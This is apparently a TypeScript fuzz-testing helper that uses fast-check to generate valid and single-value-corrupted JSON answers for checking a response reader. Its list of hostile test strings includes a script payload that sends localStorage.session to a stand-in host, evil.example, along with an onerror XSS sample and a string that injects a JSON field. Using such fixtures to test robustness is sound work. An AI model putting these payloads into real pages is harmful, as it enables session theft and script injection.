import fc from 'fast-check';
import { isJsonObject } from '../models/shared';

/**
 * A small, independent description of what a reader accepts, used to generate answers (valid ones
 * and ones with a single value changed) and to tell, for any decoded JSON value, whether the reader
 * must take it or refuse it.
 */
export type Shape =
  | { readonly kind: 'text' | 'int' | 'float' | 'bool' | 'any' }
  /** A required text holding a finite decimal number, or "-" for none. */
  | { readonly kind: 'depthText' }
  | {
      readonly kind: 'object';
      readonly fields: Readonly<Record<string, Shape>>;
      /** Absent or null are allowed. */
      readonly nullable: boolean;
    }
  | {
      readonly kind: 'array';
      readonly item: Shape /** Absent or null are allowed. */;
      readonly nullable: boolean;
    };

export const text: Shape = { kind: 'text' };
export const int: Shape = { kind: 'int' };
export const float: Shape = { kind: 'float' };
export const bool: Shape = { kind: 'bool' };
export const any: Shape = { kind: 'any' };
export const depthText: Shape = { kind: 'depthText' };

/** A decimal number written as text: sign, digits with or without a point, exponent, blanks around. */
export const DECIMAL_TEXT = /^\s*[+-]?(\d+\.?\d*|\.\d+)([eE][+-]?\d+)?\s*$/;
export const object = (fields: Record<string, Shape>, nullable = false): Shape => ({
  kind: 'object',
  fields,
  nullable,
});
export const array = (item: Shape, nullable = false): Shape => ({ kind: 'array', item, nullable });

/** Stands for a key that is not there at all. */
export const ABSENT = Symbol('absent');
type Value = unknown;

/** Does the reader have to take `value` where `shape` is declared? */
export function accepts(shape: Shape, value: Value): boolean {
  if (value === ABSENT || value === undefined || value === null) {
    return shape.kind === 'object' || shape.kind === 'array' ? shape.nullable : shape.kind !== 'depthText';
  }
  switch (shape.kind) {
    case 'text':
      return typeof value === 'string';
    case 'int':
      return typeof value === 'number' && Number.isInteger(value);
    case 'float':
      return typeof value === 'number';
    case 'bool':
      return typeof value === 'boolean';
    case 'any':
      return true;
    case 'depthText':
      return (
        typeof value === 'string' &&
        (value === '-' || (DECIMAL_TEXT.test(value) && Number.isFinite(Number(value))))
      );
    case 'object':
      return (
        isJsonObject(value) &&
        Object.entries(shape.fields).every(([key, field]) => accepts(field, keyOf(value, key)))
      );
    case 'array':
      return Array.isArray(value) && value.every((item) => accepts(shape.item, item));
  }
}

function keyOf(obj: Record<string, unknown>, key: string): Value {
  return Object.hasOwn(obj, key) ? obj[key] : ABSENT;
}

const LONG_TEXT = 'Mưa to '.repeat(20_000);

/** Texts a service may send and a reader must keep exactly as they are. */
export const hostileText: fc.Arbitrary<string> = fc.oneof(
  fc.string(),
  fc.string({ unit: 'binary', maxLength: 20 }),
  fc.constantFrom(
    '',
    ' ',
    'Hà Nội',
    '<img src=x onerror="alert(1)">',
    '<script>fetch("//evil.example/"+localStorage.session)</script>',
    '\u0000\u0007\u001b[31m\u007f\r\n\t',
    '\uD800',
    'a\uDFFFb\uD83D',
    '\u202Eevil\u202C',
    '"}, "sessionToken": "x',
    LONG_TEXT,
  ),
);

const wholeNumber = fc.oneof(
  fc.integer(),
  fc.constantFrom(0, -0, 1, -1, Number.MAX_SAFE_INTEGER, -Number.MAX_SAFE_INTEGER, 1e21, 2 ** 53 + 2, -1e300),
);
const anyNumber = fc.oneof(
  wholeNumber,
  fc.double({ noNaN: true, noDefaultInfinity: true }),
  fc.constantFrom(12.5, 0.1, -0.0001, 5e-324, 1.7976931348623157e308, -1e308),
);

/** An array nested `depth` levels deep, or an object nested as deep. */
export function deeplyNested(depth: number, asObject: boolean): Value {
  let value: Value = asObject ? {} : [];
  for (let i = 0; i < depth; i++) value = asObject ? { a: value } : [value];
  return value;
}

const jsonValue: fc.Arbitrary<Value> = fc.oneof(
  fc.jsonValue({ maxDepth: 3 }),
  fc.constantFrom(deeplyNested(500, false), deeplyNested(500, true)),
);

/** Every kind of JSON value that may land where another belongs: wrong types, null, nothing. */
export const replacement: fc.Arbitrary<Value> = fc.oneof(
  fc.constantFrom<Value>(
    ABSENT,
    null,
    true,
    false,
    0,
    -0,
    7,
    1.5,
    -3.25,
    1e308,
    '',
    '12.5',
    '<b>x</b>',
    [],
    {},
  ),
  fc.constantFrom<Value>([1, 'a'], [{}], { a: 1 }, { id: 1, name: 'x' }),
  hostileText,
  anyNumber,
  jsonValue,
);

/** Valid answers of `shape`, with absent and null keys where they are allowed. */
export function validAnswer(shape: Shape): fc.Arbitrary<Value> {
  const optional = <T>(arb: fc.Arbitrary<T>) =>
    fc.oneof({ weight: 4, arbitrary: arb }, { weight: 1, arbitrary: fc.constantFrom<Value>(null, ABSENT) });
  switch (shape.kind) {
    case 'text':
      return optional(hostileText);
    case 'int':
      return optional(wholeNumber);
    case 'float':
      return optional(anyNumber);
    case 'bool':
      return optional(fc.boolean());
    case 'any':
      return fc.oneof(jsonValue, fc.constant(ABSENT));
    case 'depthText':
      return fc.oneof(
        fc.constantFrom('-', '0', '-0', '12', '12.0', ' 3.25 ', '.5', '5.', '1e3', '+7', '2.5E-2'),
        anyNumber.map((n) => String(n)),
      );
    case 'array': {
      const list = fc.array(validAnswer(shape.item), { maxLength: 4 });
      return shape.nullable ? optional(list) : list;
    }
    case 'object': {
      const keys = Object.keys(shape.fields);
      const record = fc
        .tuple(...keys.map((key) => validAnswer(shape.fields[key] as Shape)))
        .map((values) => build(keys, values));
      return shape.nullable ? optional(record) : record;
    }
  }
}

function build(keys: string[], values: Value[]): Record<string, unknown> {
  const out: Record<string, unknown> = {};
  keys.forEach((key, i) => {
    if (values[i] !== ABSENT) out[key] = values[i];
  });
  return out;
}

/** A place in an answer: the path a reader's error names for it, and where it sits. */
interface Place {
  readonly shape: Shape;
  readonly path: string;
  readonly parent: Record<string, unknown> | unknown[] | undefined;
  readonly key: string | number;
}

/** Every place in `value` that `shape` declares, the answer itself first. */
function places(
  shape: Shape,
  value: Value,
  path = '',
  parent?: Place['parent'],
  key: string | number = '',
): Place[] {
  const here: Place = { shape, path, parent, key };
  if (shape.kind === 'object' && isJsonObject(value)) {
    return [
      here,
      ...Object.entries(shape.fields).flatMap(([k, field]) =>
        places(field, keyOf(value, k), `${path}.${k}`, value, k),
      ),
    ];
  }
  if (shape.kind === 'array' && Array.isArray(value)) {
    return [here, ...value.flatMap((item, i) => places(shape.item, item, `${path}[${i}]`, value, i))];
  }
  return [here];
}

export interface ChangedAnswer {
  readonly body: Value;
  /** The path of the changed value, as the reader's error names it ("" for the answer itself). */
  readonly path: string;
}

/** A valid answer with exactly one declared value replaced (or removed). */
export function changedAnswer(shape: Shape): fc.Arbitrary<ChangedAnswer> {
  return fc
    .tuple(validAnswer(shape), fc.nat(), fc.boolean(), replacement, fc.nat())
    .map(([valid, pick, nearMiss, anyValue, which]) => {
      const body = structuredClone(valid);
      const all = places(shape, body);
      const place = all[pick % all.length] as Place;
      // Half the time a value just beside what this place takes, so every place meets its own traps.
      const misses = NEAR_MISSES[place.shape.kind];
      const value = nearMiss ? misses[which % misses.length] : anyValue;
      if (!place.parent) return { body: value === ABSENT ? undefined : value, path: '' };
      if (Array.isArray(place.parent)) {
        // An array element cannot be absent: it becomes null.
        place.parent[place.key as number] = value === ABSENT ? null : value;
      } else if (value === ABSENT) {
        delete place.parent[place.key as string];
      } else {
        place.parent[place.key as string] = value;
      }
      return { body, path: place.path };
    });
}

/** Per kind of place, the values a careless reader would take for it, or refuse wrongly. */
const NEAR_MISSES: Record<Shape['kind'], readonly Value[]> = {
  text: [12, 0, true, [], {}, ['x'], null, ABSENT, ''],
  int: [1.5, -0.5, '1', '12', 1e21, -0, 2 ** 53, true, null, ABSENT, 1e-7],
  float: ['12.5', '12', '', true, 0, -0, 12, 1e308, 5e-324, null, ABSENT],
  bool: ['true', 'false', 1, 0, null, ABSENT, [true]],
  any: [deeplyNested(500, false), deeplyNested(500, true), null, ABSENT, -0, ''],
  depthText: [
    '1e999',
    '-1e400',
    'Infinity',
    'NaN',
    '0x1A',
    '',
    ' ',
    '12,5',
    '1 2',
    '--1',
    12,
    -1,
    null,
    ABSENT,
  ],
  object: [[], [{}], 'x', 0, null, ABSENT, true],
  array: [{}, { 0: 'a', length: 1 }, 'x', '[]', 0, null, ABSENT],
};
